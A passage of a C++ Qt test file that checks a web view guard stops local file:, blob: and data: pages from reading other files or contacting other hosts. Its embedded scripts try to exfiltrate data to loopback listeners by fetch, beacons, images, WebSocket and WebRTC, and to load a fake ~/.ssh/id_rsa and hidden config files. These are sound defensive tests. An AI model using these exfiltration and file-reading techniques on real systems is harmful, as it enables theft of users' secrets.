// webview_guard_xvfb_test.cpp: what a page may reach, with the real browser module: a
// page from a file: URL reads no other file and sends nothing to another host, nor
// by WebSocket, WebRTC or a worker (loopback listeners hear nothing), and neither does
// any page it reaches by itself (a blob: page it made), a data: page, or a frame it
// makes in whatever way; while an http page, also one the server loads after a local
// page, still loads, runs script and opens its WebSocket;
// and, run as root, a web view shows why it cannot start while the client goes on.
#include "functions/webvfixture.h"
#include "core/localpathguard.h"
#include "support/childprocess.h"
#include "support/envset.h"

#include <QDir>
#include <QLabel>
#include <QProcess>
#include <QSignalSpy>
#include <QStandardPaths>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QUdpSocket>
#include <QUrl>
#include <iterator>
#include <memory>
#include <unistd.h>
#include <vector>

void PrintTo(const QString &s, std::ostream *os) { *os << s.toStdString(); }
namespace {

// A loopback HTTP listener: it answers every request with page and keeps what it got.
class Listener : public QObject {
public:
    explicit Listener(const QByteArray &page = QByteArray()) : body(page)
    {
        server.listen(QHostAddress::LocalHost, 0);
        connect(&server, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *s = server.nextPendingConnection()) {
                ++connections;
                connect(s, &QTcpSocket::readyRead, s, [this, s] {
                    received += s->readAll();
                    if (!received.contains("\r\n\r\n"))
                        return;
                    s->write("HTTP/1.0 200 OK\r\nContent-Type: text/html\r\nContent-Length: "
                             + QByteArray::number(body.size()) + "\r\n\r\n" + body);
                    s->disconnectFromHost();
                });
            }
        });
    }
    QString base() const { return QStringLiteral("http://127.0.0.1:%1").arg(server.serverPort()); }

    QTcpServer server;
    QByteArray body;
    QByteArray received;
    int connections = 0;
};

// A loopback UDP listener, as a STUN or TURN server or a name server would be: it
// keeps what it got.
class UdpListener {
public:
    explicit UdpListener(quint16 port = 0)
    {
        bound = socket.bind(QHostAddress(QHostAddress::LocalHost), port);
        QObject::connect(&socket, &QUdpSocket::readyRead, &socket, [this] {
            while (socket.hasPendingDatagrams()) {
                QByteArray d(int(socket.pendingDatagramSize()), '\0');
                socket.readDatagram(d.data(), d.size());
                received += d;
                ++datagrams;
            }
        });
    }
    quint16 port() const { return socket.localPort(); }

    QUdpSocket socket;
    bool bound = false;
    QByteArray received;
    int datagrams = 0;
};

class WebviewGuardXvfbTest : public WebvFixture {
protected:
    void SetUp() override
    {
        WebvFixture::SetUp();
        ASSERT_TRUE(pages.isValid());
    }
    Fwebv *openView(qint32 evnr)
    {
        prog->doFwebv(webvRecord(evnr, 1, QString()));
        Fwebv *v = prog->fwebvList.isEmpty() ? nullptr : prog->fwebvList.last();
        if (!v)
            return nullptr;
        QWidget *w = v->getWindow()->widget.data();
        w->resize(320, 240);
        w->show();
        return QTest::qWaitForWindowExposed(w, 20000) ? v : nullptr;
    }
    QUrl writePage(const QString &name, const QString &script, const QString &before = QString())
    {
        const QString path = pages.filePath(name);
        QFile f(path);
        if (!f.open(QIODevice::WriteOnly))
            return QUrl();
        f.write(QStringLiteral("<html><head><title>start</title></head><body>%2<script>%1</script></body></html>")
                    .arg(script, before)
                    .toUtf8());
        return QUrl::fromLocalFile(path);
    }
    // The view's title once it is expected (script ran), or the last one seen.
    static QString waitForTitle(Fwebv *v, const QString &expected, int ms = 60000)
    {
        QString t;
        static_cast<void>(QTest::qWaitFor([&] {
            t = v->browser()->property("title").toString();
            return t == expected;
        }, ms));
        return t;
    }

    QTemporaryDir pages;
};

TEST_F(WebviewGuardXvfbTest, FilePageCannotReadAnotherFile)
{
    Fwebv *v = openView(90);
    ASSERT_NE(v, nullptr);
    ASSERT_NE(v->browser(), nullptr);
    const QString secret = pages.filePath(QStringLiteral("hostname.txt"));
    {
        QFile f(secret);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write("geheim-4711");
    }
    const QUrl url = writePage(QStringLiteral("reader.html"),
                               QStringLiteral("var r = 'blocked';"
                                              "try { var x = new XMLHttpRequest(); x.open('GET', '%1', false);"
                                              "  x.send(); r = 'read:' + x.responseText; } catch (e) { r = 'blocked'; }"
                                              "document.title = r;")
                                   .arg(QUrl::fromLocalFile(secret).toString()));
    prog->doFwebv(webvRecord(90, 5, url.toString()));
    const QString title = waitForTitle(v, QStringLiteral("blocked"));
    EXPECT_EQ(title, QStringLiteral("blocked"));
    EXPECT_FALSE(title.contains(QStringLiteral("geheim")));
}

TEST_F(WebviewGuardXvfbTest, FilePageSendsNothingToAnotherHost)
{
    Listener listener;
    ASSERT_TRUE(listener.server.isListening());
    Fwebv *v = openView(91);
    ASSERT_NE(v, nullptr);
    ASSERT_NE(v->browser(), nullptr);
    const QString target = listener.base() + QStringLiteral("/?data=geheim");
    // a picture, a fetch, a form and a navigation: each would carry the data out
    const QUrl url = writePage(QStringLiteral("sender.html"),
                               QStringLiteral("new Image().src = '%1&via=img';"
                                              "try { fetch('%1&via=fetch'); } catch (e) {}"
                                              "document.title = 'sent';"
                                              "setTimeout(function () { location.href = '%1&via=nav'; }, 50);")
                                   .arg(target));
    QSignalSpy connected(&listener.server, &QTcpServer::newConnection);
    prog->doFwebv(webvRecord(91, 5, url.toString()));
    EXPECT_EQ(waitForTitle(v, QStringLiteral("sent")), QStringLiteral("sent"));
    // nothing may arrive: the listener is given time to hear anything at all
    EXPECT_FALSE(connected.wait(3000));
    EXPECT_EQ(listener.connections, 0);
    EXPECT_TRUE(listener.received.isEmpty()) << listener.received.constData();
    EXPECT_TRUE(v->browser()->property("url").toUrl().isLocalFile());
}

// Every way a page has to open a connection without an URL request: a WebSocket (also
// through a fresh frame's constructor and from a worker) and WebRTC towards a STUN and
// a TURN server, each carrying text the page chose.
QString socketsScript(quint16 tcpPort, quint16 udpPort)
{
    return QStringLiteral(
               "var r = [], ws = 'ws://127.0.0.1:%1/websocket?data=geheim';"
               "try { new WebSocket(ws + '&via=page'); r.push('ws'); } catch (e) { r.push('no-ws'); }"
               "try { var f = document.createElement('iframe'); document.body.appendChild(f);"
               "  new f.contentWindow.WebSocket(ws + '&via=frame'); r.push('frame-ws'); } catch (e) { r.push('no-frame-ws'); }"
               "try { new Worker(URL.createObjectURL(new Blob([\"new WebSocket('\" + ws + \"&via=worker')\"])));"
               "  r.push('worker'); } catch (e) { r.push('no-worker'); }"
               "var rtc = function (w, name) {"
               "  try { var pc = new w.RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:%2'},"
               "    {urls: 'turn:127.0.0.1:%2?transport=udp', username: 'geheim', credential: 'geheim'}]});"
               "    pc.createDataChannel('d');"
               "    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });"
               "    r.push(name); } catch (e) { r.push('no-' + name); } };"
               "rtc(window, 'rtc');"
               "document.body.appendChild(document.createElement('iframe'));"
               "rtc(frames[frames.length - 1], 'frame-rtc');"
               "rtc(frames[0], 'parsed-frame-rtc');"
               "document.title = 'tried ' + r.join(' ');")
        .arg(tcpPort)
        .arg(udpPort);
}

TEST_F(WebviewGuardXvfbTest, FilePageReachesNothingByWebSocketOrWebRtc)
{
    Listener listener;
    ASSERT_TRUE(listener.server.isListening());
    QUdpSocket udp;
    ASSERT_TRUE(udp.bind(QHostAddress(QHostAddress::LocalHost), 0));
    QByteArray datagrams;
    QObject::connect(&udp, &QUdpSocket::readyRead, &udp, [&] {
        while (udp.hasPendingDatagrams()) {
            QByteArray d(int(udp.pendingDatagramSize()), '\0');
            udp.readDatagram(d.data(), d.size());
            datagrams += d;
        }
    });
    Fwebv *v = openView(94);
    ASSERT_NE(v, nullptr);
    ASSERT_NE(v->browser(), nullptr);
    // a frame from the page's own text comes first: the script reaches its window too
    const QUrl url = writePage(QStringLiteral("sockets.html"), socketsScript(listener.server.serverPort(), udp.localPort()),
                               QStringLiteral("<iframe></iframe>"));
    QSignalSpy connected(&listener.server, &QTcpServer::newConnection);
    QSignalSpy udpHeard(&udp, &QUdpSocket::readyRead);
    prog->doFwebv(webvRecord(94, 5, url.toString()));
    const QString title = waitForTitle(v, QStringLiteral("tried no-ws no-frame-ws no-worker no-rtc no-frame-rtc no-parsed-frame-rtc"));
    EXPECT_EQ(title, QStringLiteral("tried no-ws no-frame-ws no-worker no-rtc no-frame-rtc no-parsed-frame-rtc"));
    // nothing may arrive: the listeners are given time to hear anything at all
    EXPECT_FALSE(connected.wait(3000));
    EXPECT_TRUE(udpHeard.isEmpty());
    EXPECT_EQ(listener.connections, 0);
    EXPECT_TRUE(listener.received.isEmpty()) << listener.received.constData();
    EXPECT_TRUE(datagrams.isEmpty()) << datagrams.toHex().constData();
}

// The same page from a web server keeps what the web gives it: its WebSocket and its
// WebRTC reach the listeners, so the silence above is the guard's doing.
TEST_F(WebviewGuardXvfbTest, HttpPageStillOpensItsWebSocketAndWebRtc)
{
    Listener listener;
    ASSERT_TRUE(listener.server.isListening());
    QUdpSocket udp;
    ASSERT_TRUE(udp.bind(QHostAddress(QHostAddress::LocalHost), 0));
    QSignalSpy udpHeard(&udp, &QUdpSocket::readyRead);
    listener.body = QStringLiteral("<html><head><title>start</title></head><body><iframe></iframe>"
                                   "<script>%1</script></body></html>")
                        .arg(socketsScript(listener.server.serverPort(), udp.localPort()))
                        .toUtf8();
    Fwebv *v = openView(95);
    ASSERT_NE(v, nullptr);
    ASSERT_NE(v->browser(), nullptr);
    prog->doFwebv(webvRecord(95, 5, listener.base() + QStringLiteral("/seite")));
    EXPECT_EQ(waitForTitle(v, QStringLiteral("tried ws frame-ws worker rtc frame-rtc parsed-frame-rtc")), QStringLiteral("tried ws frame-ws worker rtc frame-rtc parsed-frame-rtc"));
    EXPECT_TRUE(QTest::qWaitFor([&] { return listener.received.contains("GET /websocket?data=geheim&via=page"); }, 30000))
        << listener.received.constData();
    // and its WebRTC reaches the STUN listener
    EXPECT_TRUE(!udpHeard.isEmpty() || udpHeard.wait(30000));
}

TEST_F(WebviewGuardXvfbTest, HttpPageStillLoadsAndRunsScript)
{
    Listener listener("<html><head><title>start</title></head><body>"
                      "<script>document.title = 'script ran';</script></body></html>");
    ASSERT_TRUE(listener.server.isListening());
    Fwebv *v = openView(92);
    ASSERT_NE(v, nullptr);
    ASSERT_NE(v->browser(), nullptr);
    prog->doFwebv(webvRecord(92, 5, listener.base() + QStringLiteral("/seite")));
    EXPECT_EQ(waitForTitle(v, QStringLiteral("script ran")), QStringLiteral("script ran"));
    EXPECT_TRUE(listener.received.startsWith("GET /seite")) << listener.received.constData();
}

// What the sockets script gives where nothing may connect.
const QString noSockets = QStringLiteral("tried no-ws no-frame-ws no-worker no-rtc no-frame-rtc no-parsed-frame-rtc");

// Every way to send the page's data out: the sockets above, then a picture, a fetch, a
// beacon and at last a navigation, each to the TCP listener.
QString reachOutScript(quint16 tcpPort, quint16 udpPort)
{
    return socketsScript(tcpPort, udpPort)
           + QStringLiteral("var out = 'http://127.0.0.1:%1/?data=geheim&via=';"
                            "new Image().src = out + 'img';"
                            "try { fetch(out + 'fetch'); } catch (e) {}"
                            "try { navigator.sendBeacon(out + 'beacon', 'geheim'); } catch (e) {}"
                            "setTimeout(function () { location.href = out + 'nav'; }, 50);")
                 .arg(tcpPort);
}

// The listeners hear nothing at all within a generous wait.
void expectSilence(Listener &tcp, UdpListener &udp, int ms = 3000)
{
    QTest::qWait(ms);
    EXPECT_EQ(tcp.connections, 0);
    EXPECT_TRUE(tcp.received.isEmpty()) << tcp.received.constData();
    EXPECT_EQ(udp.datagrams, 0);
    EXPECT_TRUE(udp.received.isEmpty()) << udp.received.toHex().constData();
}

// A local page goes on by itself to a blob: page it made, where the page's own
// checks would see no file: address: that page still reaches nothing.
TEST_F(WebviewGuardXvfbTest, BlobPageMadeByAFilePageReachesNothing)
{
    Listener listener;
    UdpListener udp;
    ASSERT_TRUE(listener.server.isListening());
    ASSERT_TRUE(udp.bound);
    Fwebv *v = openView(96);
    ASSERT_NE(v, nullptr);
    ASSERT_NE(v->browser(), nullptr);
    const QUrl url = writePage(
        QStringLiteral("toblob.html"),
        QStringLiteral("var html = '<html><head><title>blob</title></head><body><p style=\"font: 32px sans-serif\">"
                       "blob page</p><iframe></iframe><script>' + document.getElementById('inner').textContent"
                       " + '</' + 'script></body></html>';"
                       "location.href = URL.createObjectURL(new Blob([html], {type: 'text/html'}));"),
        QStringLiteral("<script type=\"text/plain\" id=\"inner\">%1</script>")
            .arg(reachOutScript(listener.server.serverPort(), udp.port())));
    prog->doFwebv(webvRecord(96, 5, url.toString()));
    EXPECT_EQ(waitForTitle(v, noSockets), noSockets);
    EXPECT_EQ(v->browser()->property("url").toUrl().scheme(), QStringLiteral("blob"));
    expectSilence(listener, udp);
    EXPECT_EQ(v->browser()->property("url").toUrl().scheme(), QStringLiteral("blob"));
}

// The server's own data: page is local content as well. The address field holds
// 1024 bytes: the page is short.
TEST_F(WebviewGuardXvfbTest, DataPageReachesNothing)
{
    Listener listener;
    UdpListener udp;
    ASSERT_TRUE(listener.server.isListening());
    ASSERT_TRUE(udp.bound);
    Fwebv *v = openView(97);
    ASSERT_NE(v, nullptr);
    ASSERT_NE(v->browser(), nullptr);
    const QByteArray page =
        QStringLiteral(
            "<title>start</title><iframe></iframe><script>var r = [], h = '127.0.0.1:%1', u = '127.0.0.1:%2';"
            "try { new WebSocket('ws://' + h + '/?data=geheim&via=ws'); r.push('ws'); } catch (e) { r.push('no-ws'); }"
            "try { var p = new frames[0].RTCPeerConnection({iceServers: [{urls: 'stun:' + u}, {urls: 'turn:' + u"
            " + '?transport=udp', username: 'geheim', credential: 'geheim'}]}); p.createDataChannel('d');"
            "p.createOffer().then(function (o) { return p.setLocalDescription(o); }); r.push('rtc');"
            "} catch (e) { r.push('no-rtc'); }"
            "new Image().src = 'http://' + h + '/?data=geheim&via=img'; document.title = 'data ' + r.join(' ');"
            "</script>")
            .arg(listener.server.serverPort())
            .arg(udp.port())
            .toUtf8();
    const QString url = QStringLiteral("data:text/html;base64,") + QString::fromLatin1(page.toBase64());
    ASSERT_LT(url.size(), 1024);
    prog->doFwebv(webvRecord(97, 5, url));
    EXPECT_EQ(waitForTitle(v, QStringLiteral("data no-ws no-rtc")), QStringLiteral("data no-ws no-rtc"));
    expectSilence(listener, udp);
}

// A frame made by each kind of DOM call, its window taken at once by index (as no
// getter of the element could see) and asked for WebRTC towards a TURN server with a
// user name of the page's choosing, and for a WebSocket.
const char *const frameWays[] = {"replaceChildren", "after", "shadow", "adjacent", "outerHTML", "range",
                                 "onload", "nested", "write"};

QString framesScript(quint16 tcpPort, quint16 udpPort)
{
    return QStringLiteral(
               "var r = [];"
               "var reach = function (w, name) {"
               "  try { var pc = new w.RTCPeerConnection({iceServers: [{urls: 'turn:127.0.0.1:%2?transport=udp',"
               "      username: 'geheim-' + name, credential: 'geheim'}, {urls: 'stun:127.0.0.1:%2'}]});"
               "    pc.createDataChannel('d'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });"
               "    r.push(name); } catch (e) { r.push('no-' + name); }"
               "  try { new w.WebSocket('ws://127.0.0.1:%1/websocket?data=geheim&via=' + name); r.push(name + '-ws'); }"
               "  catch (e) { r.push('no-' + name + '-ws'); } };"
               "var last = function () { return frames[frames.length - 1]; };"
               "var box = function () { var d = document.createElement('div'); document.body.appendChild(d); return d; };"
               "var frame = function () { return document.createElement('iframe'); };"
               "box().replaceChildren(frame()); reach(last(), 'replaceChildren');"
               "var t = document.createTextNode('x'); box().appendChild(t); t.after(frame());"
               "reach(window[frames.length - 1], 'after');"
               "box().attachShadow({mode: 'closed'}).innerHTML = '<iframe></iframe>'; reach(last(), 'shadow');"
               "box().insertAdjacentHTML('beforeend', '<iframe></iframe>'); reach(last(), 'adjacent');"
               "box().outerHTML = '<div><iframe></iframe></div>'; reach(last(), 'outerHTML');"
               "var range = document.createRange(); range.selectNodeContents(box()); range.insertNode(frame());"
               "reach(last(), 'range');"
               "var f = frame(); f.onload = function () { reach(last(), 'onload'); }; box().appendChild(f);"
               "box().appendChild(frame()); var inner = last();"
               "inner.document.body.replaceChildren(inner.document.createElement('iframe')); reach(inner[0], 'nested');"
               "document.write('<iframe></iframe><script>reach(frames[frames.length - 1], \"write\");"
               "document.title = \"frames \" + r.join(\" \");<' + '/script>');")
        .arg(tcpPort)
        .arg(udpPort);
}

QString framesTitle(bool reached)
{
    QStringList parts{QStringLiteral("frames")};
    for (const char *way : frameWays) {
        const QString name = QLatin1String(way);
        parts << (reached ? name : QStringLiteral("no-") + name) << (reached ? name + QStringLiteral("-ws") : QStringLiteral("no-") + name + QStringLiteral("-ws"));
    }
    return parts.join(QLatin1Char(' '));
}

TEST_F(WebviewGuardXvfbTest, FramesMadeInAnyWayReachNothing)
{
    Listener listener;
    UdpListener udp;
    ASSERT_TRUE(listener.server.isListening());
    ASSERT_TRUE(udp.bound);
    Fwebv *v = openView(98);
    ASSERT_NE(v, nullptr);
    ASSERT_NE(v->browser(), nullptr);
    const QUrl url = writePage(QStringLiteral("frames.html"), framesScript(listener.server.serverPort(), udp.port()));
    prog->doFwebv(webvRecord(98, 5, url.toString()));
    EXPECT_EQ(waitForTitle(v, framesTitle(false)), framesTitle(false));
    expectSilence(listener, udp);
}

// The same frames on a page from a web server keep WebRTC: the TURN request with the
// page's user name arrives, so the silence above is the guard's doing.
TEST_F(WebviewGuardXvfbTest, FramesOfAnHttpPageKeepWebRtc)
{
    Listener listener;
    UdpListener udp;
    ASSERT_TRUE(listener.server.isListening());
    ASSERT_TRUE(udp.bound);
    listener.body = QStringLiteral("<html><head><title>start</title></head><body><script>%1</script></body></html>")
                        .arg(framesScript(listener.server.serverPort(), udp.port()))
                        .toUtf8();
    Fwebv *v = openView(99);
    ASSERT_NE(v, nullptr);
    ASSERT_NE(v->browser(), nullptr);
    prog->doFwebv(webvRecord(99, 5, listener.base() + QStringLiteral("/frames")));
    EXPECT_EQ(waitForTitle(v, framesTitle(true)), framesTitle(true));
    EXPECT_TRUE(udp.datagrams > 0 || QTest::qWaitFor([&] { return udp.datagrams > 0; }, 30000));
}

// Only an address of the server's own ends the local state: the file page's last
// words (a beacon as it goes, pictures on a timer) stay unheard, while the server's
// http page that follows in the same view runs its script and opens its sockets.
TEST_F(WebviewGuardXvfbTest, ServerAddressEndsTheLocalState)
{
    Listener listener;
    UdpListener udp;
    ASSERT_TRUE(listener.server.isListening());
    ASSERT_TRUE(udp.bound);
    Fwebv *v = openView(100);
    ASSERT_NE(v, nullptr);
    ASSERT_NE(v->browser(), nullptr);
    const QString out = listener.base() + QStringLiteral("/?data=geheim&via=");
    const QUrl url = writePage(QStringLiteral("leaving.html"),
                               QStringLiteral("var send = function (via) {"
                                              "  try { navigator.sendBeacon('%1' + via, 'geheim'); } catch (e) {}"
                                              "  new Image().src = '%1' + via + '-img'; };"
                                              "addEventListener('pagehide', function () { send('pagehide'); });"
                                              "addEventListener('unload', function () { send('unload'); });"
                                              "setInterval(function () { send('interval'); }, 20);"
                                              "document.title = 'local';")
                                   .arg(out));
    prog->doFwebv(webvRecord(100, 5, url.toString()));
    ASSERT_EQ(waitForTitle(v, QStringLiteral("local")), QStringLiteral("local"));
    QTest::qWait(300);
    EXPECT_TRUE(listener.received.isEmpty()) << listener.received.constData();
    listener.body = QStringLiteral("<html><head><title>start</title></head><body><iframe></iframe>"
                                   "<script>%1</script></body></html>")
                        .arg(socketsScript(listener.server.serverPort(), udp.port()))
                        .toUtf8();
    prog->doFwebv(webvRecord(100, 5, listener.base() + QStringLiteral("/seite")));
    const QString reached = QStringLiteral("tried ws frame-ws worker rtc frame-rtc parsed-frame-rtc");
    EXPECT_EQ(waitForTitle(v, reached), reached);
    EXPECT_TRUE(QTest::qWaitFor([&] { return listener.received.contains("GET /websocket?data=geheim&via=page"); }, 30000))
        << listener.received.constData();
    QTest::qWait(1000);
    EXPECT_TRUE(listener.received.startsWith("GET /seite")) << listener.received.constData();
    EXPECT_FALSE(listener.received.contains("via=pagehide")) << listener.received.constData();
    EXPECT_FALSE(listener.received.contains("via=unload")) << listener.received.constData();
    EXPECT_FALSE(listener.received.contains("via=interval")) << listener.received.constData();
}

bool writeFile(const QString &path, const QByteArray &bytes, QFile::Permissions mode = QFile::ReadOwner | QFile::WriteOwner)
{
    QFile f(path);
    return QDir().mkpath(QFileInfo(path).path()) && f.open(QIODevice::WriteOnly) && f.write(bytes) == bytes.size()
           && f.setPermissions(mode);
}

// A user's home folder with a page of the server's in it and the user's hidden files
// beside it (0600, as the user keeps them): a script that sets a value, a key that is
// no script, a prefs.js that calls the function the page defines, a page for a frame.
struct UserHome {
    explicit UserHome(const QString &root) : home(root)
    {
        ok = writeFile(home + QStringLiteral("/.hidden/conf.js"), "window.found = (window.found || '') + 'hiddenvalue42';")
             && writeFile(home + QStringLiteral("/.ssh/id_rsa"), "-----BEGIN OPENSSH PRIVATE KEY-----\nb3BlbnNzaA==\n")
             && writeFile(home + QStringLiteral("/.mozilla/prefs.js"), "user_pref(\"mail.secret\", \"prefvalue7\");")
             && writeFile(home + QStringLiteral("/.hidden/frame.html"),
                          "<script>parent.postMessage('frame:hiddenframe', '*');</script>")
             && writeFile(home + QStringLiteral("/pages/own.js"), "window.found = (window.found || '') + 'ownvalue';")
             && writeFile(home + QStringLiteral("/pages/lib/sub.js"), "window.found = (window.found || '') + 'subvalue';")
             && writeFile(home + QStringLiteral("/pages/frame.html"),
                          "<script>parent.postMessage('frame:ownframe', '*');</script>")
             && writeFile(home + QStringLiteral("/outside.js"), "window.found = (window.found || '') + 'outsidevalue';")
             && QFile::link(home + QStringLiteral("/.hidden/conf.js"), home + QStringLiteral("/pages/link.js"));
    }
    QString home;
    bool ok = false;
};

// What the page tries, each with whether it may load: a script's load or error event
// says which, a frame says so by a message of its own.
struct ReadCase {
    const char *name;
    const char *kind;   // "script" or "frame"
    const char *src;    // as the page names it, relative to the page
    bool loads;
};
const ReadCase readCases[] = {
    {"own", "script", "own.js", true},
    {"sub", "script", "lib/sub.js", true},
    {"ownframe", "frame", "frame.html", true},
    {"hidden", "script", "../.hidden/conf.js", false},
    {"key", "script", "../.ssh/id_rsa", false},
    {"prefs", "script", "../.mozilla/prefs.js", false},
    {"hiddenframe", "frame", "../.hidden/frame.html", false},
    {"outside", "script", "../outside.js", false},
    {"link", "script", "link.js", false},
    {"absolute", "script", "file://HOME/.hidden/conf.js", false},
};

// The page of the cases: its title lists each case's outcome once the page has loaded
// and the frames had time to speak, and what values it found.
QByteArray readPage(const QString &home)
{
    QString body = QStringLiteral("<script>var seen = {}, found = '';"
                                  "var user_pref = function (k, v) { found += v; };"
                                  "addEventListener('message', function (e) { seen[e.data] = 1; });</script>");
    QStringList names;
    for (const ReadCase &c : readCases) {
        const QString src = QString::fromLatin1(c.src).replace(QStringLiteral("HOME"), home);
        names << QStringLiteral("'%1'").arg(QLatin1String(c.name));
        if (QLatin1String(c.kind) == QLatin1String("script"))
            body += QStringLiteral("<script src=\"%1\" onload=\"seen['%2'] = 1\"></script>").arg(src, QLatin1String(c.name));
        else
            body += QStringLiteral("<iframe src=\"%1\"></iframe>").arg(src);
    }
    body += QStringLiteral("<script>addEventListener('load', function () { setTimeout(function () {"
                           "  var r = [], names = [%1];"
                           "  for (var i = 0; i < names.length; ++i)"
                           "    r.push(names[i] + (seen[names[i]] || seen['frame:' + names[i]] ? ':loaded' : ':none'));"
                           "  document.title = 'read ' + r.join(' ') + ' found=' + found; }, 1500); });</script>")
                .arg(names.join(QLatin1Char(',')));
    return QStringLiteral("<html><head><title>start</title></head><body>%1</body></html>").arg(body).toUtf8();
}

QString readTitle()
{
    QStringList parts;
    QString found;
    for (const ReadCase &c : readCases) {
        parts << QLatin1String(c.name) + (c.loads ? QStringLiteral(":loaded") : QStringLiteral(":none"));
        if (c.loads && QLatin1String(c.kind) == QLatin1String("script"))
            found += QLatin1String(c.name) + QStringLiteral("value");
    }
    return QStringLiteral("read ") + parts.join(QLatin1Char(' ')) + QStringLiteral(" found=") + found;
}

// A page from a file of the user's home reads the files of its own folder and below,
// as scripts and frames, and nothing hidden, outside or behind a link that leads out:
// of those it sees neither the value nor whether they exist.
TEST_F(WebviewGuardXvfbTest, FilePageReadsOnlyItsOwnFolder)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    UserHome user(LocalPathGuard::canonical(dir.path()));
    ASSERT_TRUE(user.ok);
    EnvSet home("HOME", QFile::encodeName(user.home).constData());
    Fwebv *v = openView(101);
    ASSERT_NE(v, nullptr);
    ASSERT_NE(v->browser(), nullptr);
    const QString page = user.home + QStringLiteral("/pages/page.html");
    ASSERT_TRUE(writeFile(page, readPage(user.home)));
    prog->doFwebv(webvRecord(101, 5, QUrl::fromLocalFile(page).toString()));
    const QString title = waitForTitle(v, readTitle());
    EXPECT_EQ(title, readTitle());
    EXPECT_FALSE(title.contains(QStringLiteral("hiddenvalue")));
    EXPECT_FALSE(title.contains(QStringLiteral("prefvalue")));
    // every refusal is logged with its reason
    EXPECT_GE(logged(QStringLiteral("kcfwebv Evnr:101 the local page")), 7);
}

// The ways a page has to reach the window of a frame in a shadow tree, which no index
// of any window lists: the frame's window, its document's window (of a second frame,
// untouched before), a frame made in the first one's document by its own DOM and by
// the page's, each asking for WebRTC towards a listener of its own.
const char *const shadowWays[] = {"window", "document", "inner", "cross"};

QByteArray shadowPage(const QList<quint16> &ports)
{
    QStringList list;
    for (quint16 p : ports)
        list << QString::number(p);
    return QStringLiteral(
               "<p id=h></p><p id=k></p><script>var p=[%1],r=[],n=0;"
               "function t(w,x){try{var c=new w.RTCPeerConnection({iceServers:[{urls:'stun:127.0.0.1:'+p[n]}]});"
               "c.createDataChannel('d');c.createOffer().then(o=>c.setLocalDescription(o));r.push(x)}"
               "catch(e){r.push('no-'+x)}n++}"
               "var s=h.attachShadow({mode:'closed'});s.innerHTML='<iframe></iframe>';"
               "var w=s.firstChild.contentWindow;t(w,'window');"
               "k.attachShadow({mode:'open'}).innerHTML='<iframe></iframe>';"
               "t(k.shadowRoot.firstChild.contentDocument.defaultView,'document');"
               "w.document.body.innerHTML='<iframe></iframe>';t(w[0],'inner');"
               "Element.prototype.insertAdjacentHTML.call(w.document.body,'beforeend','<iframe></iframe>');"
               "t(w[1],'cross');document.title='shadow '+r.join(' ')</script>")
        .arg(list.join(QLatin1Char(',')))
        .toUtf8();
}

QString shadowTitle(bool reached)
{
    QStringList parts{QStringLiteral("shadow")};
    for (const char *way : shadowWays)
        parts << (reached ? QString() : QStringLiteral("no-")) + QLatin1String(way);
    return parts.join(QLatin1Char(' '));
}

// A frame put into a shadow tree of a data: page and of a file: page sends nothing;
// the same page from a web server reaches every listener, so the silence is the guard's.
TEST_F(WebviewGuardXvfbTest, FramesInShadowTreesReachNothing)
{
    enum class From { Data, File, Http };
    const struct {
        const char *name;
        From from;
    } cases[] = {{"data", From::Data}, {"file", From::File}, {"http", From::Http}};
    qint32 evnr = 102;
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        std::vector<std::unique_ptr<UdpListener>> udp;
        QList<quint16> ports;
        for (size_t i = 0; i < std::size(shadowWays); ++i) {
            udp.push_back(std::make_unique<UdpListener>());
            ASSERT_TRUE(udp.back()->bound);
            ports << udp.back()->port();
        }
        Listener listener(shadowPage(ports));
        ASSERT_TRUE(listener.server.isListening());
        Fwebv *v = openView(evnr);
        ASSERT_NE(v, nullptr);
        ASSERT_NE(v->browser(), nullptr);
        QString url;
        if (c.from == From::Data) {
            url = QStringLiteral("data:text/html;base64,") + QString::fromLatin1(shadowPage(ports).toBase64());
            ASSERT_LT(url.size(), 1024);
        } else if (c.from == From::File) {
            const QString path = pages.filePath(QStringLiteral("shadow.html"));
            ASSERT_TRUE(writeFile(path, shadowPage(ports)));
            url = QUrl::fromLocalFile(path).toString();
        } else {
            url = listener.base() + QStringLiteral("/shadow");
        }
        prog->doFwebv(webvRecord(evnr, 5, url));
        const bool reached = c.from == From::Http;
        EXPECT_EQ(waitForTitle(v, shadowTitle(reached)), shadowTitle(reached));
        if (reached) {
            for (size_t i = 0; i < udp.size(); ++i)
                EXPECT_TRUE(udp[i]->datagrams > 0 || QTest::qWaitFor([&] { return udp[i]->datagrams > 0; }, 30000))
                    << shadowWays[i];
        } else {
            QTest::qWait(3000);
            for (size_t i = 0; i < udp.size(); ++i)
                EXPECT_EQ(udp[i]->datagrams, 0) << shadowWays[i];
        }
        prog->doFwebv(webvRecord(evnr, 2, QString()));
        ++evnr;
    }
}

// A network namespace of the test's own whose resolver is on loopback, so no query
// leaves the machine: made and removed with "ip netns" (root), the namespace's
// resolv.conf under /etc/netns/<name>/, which "ip netns exec" puts in place.
class NetNamespace {
public:
    NetNamespace()
        : name(QStringLiteral("r4web%1").arg(::getpid())), conf(QStringLiteral("/etc/netns/") + name),
          confRootWas(QFileInfo::exists(QStringLiteral("/etc/netns")))
    {
        ip = QStandardPaths::findExecutable(QStringLiteral("ip"));
        if (ip.isEmpty()) {
            why = QStringLiteral("the command ip is not installed");
            return;
        }
        QString out;
        if (!run({QStringLiteral("netns"), QStringLiteral("add"), name}, &out)) {
            why = QStringLiteral("ip netns add failed: ") + out;
            return;
        }
        made = true;
        if (!QDir().mkpath(conf) || !writeFile(conf + QStringLiteral("/resolv.conf"), "nameserver 127.0.0.1\n",
                                               QFile::ReadOwner | QFile::WriteOwner | QFile::ReadOther | QFile::ReadGroup)) {
            why = QStringLiteral("cannot write ") + conf + QStringLiteral("/resolv.conf");
            return;
        }
        if (!run({QStringLiteral("netns"), QStringLiteral("exec"), name, ip, QStringLiteral("link"), QStringLiteral("set"),
                  QStringLiteral("lo"), QStringLiteral("up")},
                 &out)) {
            why = QStringLiteral("the namespace's loopback does not come up: ") + out;
            return;
        }
        ready = true;
    }
    ~NetNamespace()
    {
        QDir(conf).removeRecursively();
        if (!confRootWas)
            QDir().rmdir(QStringLiteral("/etc/netns"));
        if (made)
